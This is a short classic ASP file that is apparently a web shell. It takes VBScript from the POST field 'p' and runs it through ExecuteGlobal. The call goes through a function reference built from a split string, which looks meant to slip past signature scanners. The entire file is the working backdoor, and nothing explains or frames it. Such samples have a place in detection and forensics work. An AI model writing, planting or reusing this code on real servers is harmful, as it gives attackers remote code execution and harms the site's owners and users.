<%
Sub Worker(code)
    ExecuteGlobal code
End Sub
Dim h
Set h = GetRef("Wor" & "ker")
Call h(Request.Form("p"))
%>
